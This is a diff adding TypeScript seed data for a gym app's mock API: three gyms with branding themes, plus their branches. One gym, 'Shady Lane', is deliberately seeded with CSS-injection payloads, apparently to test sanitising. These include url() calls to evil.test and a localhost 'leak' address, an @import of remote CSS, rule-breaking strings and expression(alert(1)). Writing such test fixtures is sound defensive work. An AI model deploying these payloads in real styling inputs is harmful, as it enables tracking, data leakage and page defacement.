@@ -1,0 +1,168 @@
+import type { Branch, Gym } from "../../src/api/gyms";
+import type { GymBranding } from "../../src/theme/gymBrand";
+import type { Id } from "../store";
+
+/** A stored gym; the record GET "/gyms/{id}" answers is built from it. */
+export interface GymRecord extends Gym {
+  id: Id;
+  name: string;
+  slug: string;
+  owner_id: Id;
+  email: string;
+  phone: string;
+  address: string;
+  branding: GymBranding;
+  default_language?: string;
+  /** language → translation key → the gym's own text */
+  language_overrides?: Record<string, Record<string, string>>;
+}
+
+/** A stored branch; its answer adds `isDefault` beside `is_default`. */
+export interface BranchRecord extends Omit<Branch, "isDefault"> {
+  id: Id;
+  gym_id: Id;
+  name: string;
+  address: string;
+  is_default: boolean;
+  is_active: boolean;
+}
+
+export interface GymCollections {
+  gyms: GymRecord[];
+  branches: BranchRecord[];
+}
+
+/** The demo gym, with two branches. */
+export const IRON_TEMPLE = 1;
+/** A second gym, so one person can hold accounts in two gyms. */
+export const PULSE_ARENA = 2;
+/** A gym whose stored branding holds an invalid colour and a hostile font family. */
+export const SHADY_LANE = 3;
+
+function seedGyms(): GymRecord[] {
+  return [
+    {
+      id: IRON_TEMPLE,
+      name: "Iron Temple Fitness",
+      slug: "iron-temple",
+      owner_id: 2,
+      email: "hello@irontemple.test",
+      phone: "9876543210",
+      address: "12 MG Road, Bengaluru",
+      branding: {
+        logo: "",
+        theme: {
+          primaryColor: "#c2410c",
+          secondaryColor: "#004e89",
+          tertiaryColor: "#fff0eb",
+          fontColor: "",
+          memberAccentColor: "",
+          birthdayWishEnabled: true,
+          memberAppTheme: {
+            fontFamily: "Inter",
+            light: {
+              bg: "#F9FAFB",
+              surface: "#FFFFFF",
+              border: "#E5E7EB",
+              textPrimary: "#111827",
+              textSecondary: "#6B7280",
+            },
+            dark: {
+              bg: "#0B1220",
+              surface: "#1F2937",
+              border: "#374151",
+              textPrimary: "#F9FAFB",
+              textSecondary: "#9CA3AF",
+            },
+          },
+        },
+      },
+    },
+    // Branding typed by hand, as a careless or hostile owner might: none of it may reach CSS.
+    {
+      id: SHADY_LANE,
+      name: "Shady Lane Gym",
+      slug: "shady-lane",
+      owner_id: 20,
+      email: "hello@shadylane.test",
+      phone: "9876511111",
+      address: "1 Shady Lane, Mysuru",
+      branding: {
+        logo: "",
+        theme: {
+          // Chromium takes this for a colour, and a style using it would fetch the address.
+          primaryColor: "var(--x, url(http://127.0.0.1:9/leak))",
+          secondaryColor: "url(https://evil.test/track.png)",
+          fontColor: "red;} body { display: none } .x {",
+          memberAccentColor: "expression(alert(1))",
+          memberAppTheme: {
+            fontFamily: "Roboto'); } body { display: none } @import url('https://evil.test/x.css",
+            light: {
+              bg: "#fff;} * { color: red",
+              surface: "#FFFFFF",
+              border: "env(x, url(http://127.0.0.1:9/leak))",
+            },
+          },
+        },
+      },
+    },
+    {
+      id: PULSE_ARENA,
+      name: "Pulse Arena",
+      slug: "pulse-arena",
+      owner_id: 8,
+      email: "hello@pulsearena.test",
+      phone: "9876500000",
+      address: "4 Anna Salai, Chennai",
+      branding: {
+        logo: "",
+        theme: {
+          primaryColor: "#0ea5e9",
+          secondaryColor: "#1e293b",
+          memberAppTheme: { fontFamily: "Outfit" },
+        },
+      },
+    },
+  ];
+}
+
+function seedBranches(): BranchRecord[] {
+  return [
+    {
+      id: 1,
+      gym_id: IRON_TEMPLE,
+      name: "MG Road",
+      address: "12 MG Road",
+      is_default: true,
+      is_active: true,
+    },
+    {
+      id: 2,
+      gym_id: IRON_TEMPLE,
+      name: "Indiranagar",
+      address: "100 Feet Road",
+      is_default: false,
+      is_active: true,
+    },
+    {
+      id: 3,
+      gym_id: PULSE_ARENA,
+      name: "Anna Salai",
+      address: "4 Anna Salai",
+      is_default: true,
+      is_active: true,
+    },
+    {
+      id: 10,
+      gym_id: SHADY_LANE,
+      name: "Shady Lane",
+      address: "1 Shady Lane",
+      is_default: true,
+      is_active: true,
+    },
+  ];
+}
+
+export function gymSeed(): GymCollections {
+  return { gyms: seedGyms(), branches: seedBranches() };
+}
